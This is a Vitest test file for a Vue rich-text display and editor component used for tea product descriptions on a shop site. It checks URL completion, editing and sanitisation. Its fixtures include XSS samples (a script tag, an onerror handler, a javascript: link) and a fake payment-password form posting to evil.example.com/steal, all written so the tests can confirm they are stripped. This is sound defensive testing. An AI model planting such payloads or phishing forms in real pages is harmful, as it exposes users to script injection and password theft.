// @vitest-environment jsdom
// The sanitiser needs a DOM it supports (see richText.test.ts); happy-dom's lets scripts through.
import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import RiloHtml from './RiloHtml.vue'
import type { GetSrc, RiloHtmlProps } from './types'

const DOMAIN = 'https://shop.tandrel.cn'
const DESCRIPTION = '<p>明前龙井，250克罐装</p><img src="upload/tea-1.jpg">'
const HOSTILE =
  '<p>安吉白茶</p><script>window.__pwned = 1</script><img src="https://img.tandrel.cn/a.jpg" onerror="window.__pwned = 2"><a href="javascript:alert(1)">详情</a>'

const FAKE_PASSWORD_FORM =
  '<p>龙井</p><form action="https://evil.example.com/steal"><p>请重新输入支付密码</p>' +
  '<input type="password" name="pwd"><button>确认</button></form>'

function editor(props: RiloHtmlProps) {
  return mount(RiloHtml, { props, attachTo: document.body })
}

describe('riloHtml', () => {
  it('shows the content with every relative address completed by the domain', () => {
    const wrapper = editor({ content: DESCRIPTION, domain: `${DOMAIN}/` })
    expect(wrapper.get('p').text()).toBe('明前龙井，250克罐装')
    expect(wrapper.get('img').attributes('src')).toBe(`${DOMAIN}/upload/tea-1.jpg`)
  })

  it('neither shows nor gives back scripts, event attributes or script links', () => {
    const wrapper = editor({ content: HOSTILE, editable: true })
    for (const html of [wrapper.html(), wrapper.vm.getContent()]) {
      expect(html).not.toMatch(/<script|onerror|javascript:/i)
      expect(html).toContain('安吉白茶')
      expect(html).toContain('src="https://img.tandrel.cn/a.jpg"')
    }
  })

  it('shows no form field a description brings along, and gives none back', () => {
    const wrapper = editor({ content: FAKE_PASSWORD_FORM, editable: true })
    expect(wrapper.findAll('form, input, button, select, textarea')).toHaveLength(0)
    expect(wrapper.text()).toContain('请重新输入支付密码')
    wrapper.element.insertAdjacentHTML('beforeend', '<input type="password">')
    expect(wrapper.vm.getContent()).not.toMatch(/<(form|input|button)/i)
  })

  it('sanitises what was added to the editing area after loading', () => {
    const wrapper = editor({ content: DESCRIPTION, editable: true })
    wrapper.element.insertAdjacentHTML('beforeend', '<script>window.__pwned = 3</script><p>新段落</p>')
    const html = wrapper.vm.getContent()
    expect(html).not.toContain('<script')
    expect(html).toContain('新段落')
  })

  it('can be typed into only while editable', async () => {
    const wrapper = editor({ content: DESCRIPTION })
    expect(wrapper.attributes('contenteditable')).toBe('false')
    await wrapper.setProps({ editable: true })
    expect(wrapper.attributes('contenteditable')).toBe('true')
  })

  it('shows a new content the holder sets', async () => {
    const wrapper = editor({ content: DESCRIPTION, editable: true })
    await wrapper.setProps({ content: '<p>碧螺春</p>' })
    expect(wrapper.vm.getContent()).toBe('<p>碧螺春</p>')
  })

  it('gives back nothing once cleared', () => {
    const wrapper = editor({ content: DESCRIPTION, editable: true })
    wrapper.vm.clear()
    expect(wrapper.vm.getContent()).toBe('')
    expect(wrapper.find('img').exists()).toBe(false)
  })

  describe('insertImg', () => {
    it('asks the holder for a picture and puts the answer in the content', async () => {
      const getSrc = vi.fn<GetSrc>().mockResolvedValue('https://img.tandrel.cn/upload/tea-2.jpg')
      const wrapper = editor({ content: '<p>龙井</p>', editable: true, getSrc })
      await wrapper.vm.insertImg()
      expect(getSrc).toHaveBeenCalledExactlyOnceWith('img', '')
      expect(wrapper.vm.getContent()).toContain('src="https://img.tandrel.cn/upload/tea-2.jpg"')
    })

    it.each([
      ['a cancelled dialog', () => Promise.reject(new Error('cancelled'))],
      ['an empty answer', () => Promise.resolve('')],
    ])('inserts nothing after %s', async (_, answer) => {
      const wrapper = editor({ content: '<p>龙井</p>', editable: true, getSrc: answer })
      await wrapper.vm.insertImg()
      expect(wrapper.vm.getContent()).toBe('<p>龙井</p>')
    })

    it('does not ask while the content is only shown', async () => {
      const getSrc = vi.fn<GetSrc>().mockResolvedValue('https://img.tandrel.cn/x.jpg')
      const wrapper = editor({ content: '<p>龙井</p>', getSrc })
      await wrapper.vm.insertImg()
      expect(getSrc).not.toHaveBeenCalled()
    })
  })

  it('types a given text at the end when the caret never was in the editor', () => {
    const wrapper = editor({ content: '<p>龙井</p>', editable: true })
    wrapper.vm.insertText('，新茶上市')
    expect(wrapper.text()).toBe('龙井，新茶上市')
  })
})
